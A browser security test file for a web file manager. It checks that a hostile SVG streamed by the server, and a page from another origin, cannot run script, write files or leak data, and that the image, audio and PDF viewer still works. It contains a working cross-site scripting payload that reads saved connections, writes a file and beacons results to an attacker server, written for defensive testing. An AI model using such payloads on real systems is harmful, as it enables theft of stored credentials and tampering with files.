// A page of another origin tries to take the API over through a file that the server streams, and the
// interface's own viewer keeps showing images and sound under the protective headers.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { existsSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { launch, outputDir, startRealServer } from './helpers.mjs';

const server = await startRealServer();
if (server.skip) console.log(`# foreign-origin browser tests skipped: ${server.skip}`);

// An SVG whose script, if it ever ran under the server's origin, would read the saved connections,
// write a file, and report both to the attacker.
function hostileSvg(attacker, drive) {
  const target = JSON.stringify(join(drive, 'pwned.txt'));
  return `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script><![CDATA[
    const leak = (what) => { const i = new Image(); i.src = '${attacker}/leak?' + encodeURIComponent(what); };
    leak('ran');
    fetch('/api/connections').then((r) => r.text()).then(leak, (e) => leak('read failed ' + e));
    fetch('/api/panel/left/file', { method: 'PUT', headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ path: ${target}, content: 'owned' }) }).then((r) => leak('put ' + r.status), (e) => leak('put failed ' + e));
    try { const ws = new WebSocket('ws://' + location.host + '/api/ws'); ws.onopen = () => leak('ws open'); } catch (e) { leak('ws ' + e); }
  ]]></script></svg>`;
}

// A 1x1 PNG and half a second of 8 kHz silence as WAV.
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');
function wav() {
  const samples = 4000;
  const b = Buffer.alloc(44 + samples, 128);
  b.write('RIFF', 0); b.writeUInt32LE(36 + samples, 4); b.write('WAVEfmt ', 8);
  b.writeUInt32LE(16, 16); b.writeUInt16LE(1, 20); b.writeUInt16LE(1, 22); b.writeUInt32LE(8000, 24);
  b.writeUInt32LE(8000, 28); b.writeUInt16LE(1, 32); b.writeUInt16LE(8, 34); b.write('data', 36); b.writeUInt32LE(samples, 40);
  return b;
}

describe('a page of another origin', { skip: server.skip ?? false }, () => {
  let browser, attacker;
  const leaks = [];
  before(async () => {
    const srv = createServer((req, res) => {
      if (req.url.startsWith('/leak')) {
        leaks.push(decodeURIComponent(req.url.slice(6)));
        res.writeHead(204); res.end();
        return;
      }
      // The attacker's page: opens the SVG through the stream route, then calls the API itself.
      const svgPath = join(server.drive, 'evil.svg');
      const stream = `${server.url}/api/panel/left/file/stream?path=${encodeURIComponent(svgPath)}`;
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(`<!DOCTYPE html><body><iframe id="f" src="${stream}"></iframe><script>
        fetch('${server.url}/api/panel/left/file', { method: 'PUT', mode: 'no-cors', headers: { 'content-type': 'text/plain' },
          body: JSON.stringify({ path: ${JSON.stringify(join(server.drive, 'pwned2.txt'))}, content: 'x' }) }).catch(() => {});
        fetch('${server.url}/api/connections').then((r) => r.text()).then((t) => { new Image().src = '/leak?direct ' + t; }, () => {});
        setTimeout(() => { location.href = '${stream}'; }, 500);
      </script></body>`);
    });
    await new Promise((r) => srv.listen(0, '127.0.0.1', r));
    attacker = { srv, url: `http://127.0.0.1:${srv.address().port}` };
    writeFileSync(join(server.drive, 'evil.svg'), hostileSvg(attacker.url, server.drive));
    writeFileSync(join(server.drive, 'photo.png'), PNG);
    writeFileSync(join(server.drive, 'tone.wav'), wav());
    writeFileSync(join(server.drive, 'doc.pdf'), '%PDF-1.4\n1 0 obj\n<< /Type /Catalog >>\nendobj\ntrailer\n<< /Root 1 0 R >>\n%%EOF\n');
    browser = await launch();
  });
  after(async () => { await browser?.close(); server.stop?.(); await new Promise((r) => attacker?.srv.close(r)); });

  test('opens the SVG as a page and as a frame: no script runs, nothing changes, nothing leaves', async () => {
    const settings = join(server.root, 'config', 'varnolt', 'config.json');
    const saved = existsSync(settings) ? readFileSync(settings, 'utf8') : null;
    const page = await browser.newPage();
    await page.goto(`${attacker.url}/`);
    await page.waitForURL(/file\/stream/);
    await new Promise((r) => setTimeout(r, 1500));
    await page.screenshot({ path: join(outputDir, 'foreign-origin-svg.png') });
    await page.close();
    assert.deepEqual(leaks, []);
    assert.ok(!existsSync(join(server.drive, 'pwned.txt')), 'the SVG wrote a file');
    assert.ok(!existsSync(join(server.drive, 'pwned2.txt')), 'the foreign page wrote a file');
    assert.equal(existsSync(settings) ? readFileSync(settings, 'utf8') : null, saved);
  });

  test('the viewer still shows an image and plays sound', async () => {
    const page = await browser.newPage({ viewport: { width: 1200, height: 800 } });
    const errors = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await page.goto(`${server.url}/`);
    const left = '[data-side="left"]';
    await page.waitForSelector(`#root:not([data-first-screen]) ${left} .status`);
    await page.click(`${left} button[title="Sources"]`);
    await page.click(`${left} .source[data-key^="C:"]`);
    for (const [name, selector, ready] of [
      ['photo.png', '.viewer img', (el) => el.complete && el.naturalWidth === 1],
      ['tone.wav', '.viewer audio', (el) => el.readyState >= 1 && el.duration > 0.4],
    ]) {
      await page.click(`${left} .entry[data-name="${name}"]`);
      await page.keyboard.press('F3');
      const el = await page.waitForSelector(selector);
      await page.waitForFunction(ready, el, { timeout: 10000 });
      await page.screenshot({ path: join(outputDir, `viewer-${name}.png`) });
      await page.keyboard.press('Escape');
      await page.waitForSelector('.viewer', { state: 'detached' });
    }
    // A PDF: in its frame, and always to be had through the download link.
    await page.click(`${left} .entry[data-name="doc.pdf"]`);
    await page.keyboard.press('F3');
    const link = await page.waitForSelector('.viewer a.download');
    const href = await link.getAttribute('href');
    assert.equal(await link.getAttribute('download'), 'doc.pdf');
    assert.equal(await page.getAttribute('.viewer iframe.pdf', 'src'), href);
    const got = await page.evaluate(async (u) => {
      const r = await fetch(u);
      return [r.status, r.headers.get('content-type'), r.headers.get('content-security-policy'), (await r.text()).slice(0, 8)];
    }, href);
    assert.deepEqual(got.slice(0, 2), [200, 'application/pdf']);
    assert.match(got[2], /^sandbox;/);
    assert.equal(got[3], '%PDF-1.4');
    await page.screenshot({ path: join(outputDir, 'viewer-doc.pdf.png') });
    assert.deepEqual(errors, []);
    await page.close();
  });
});
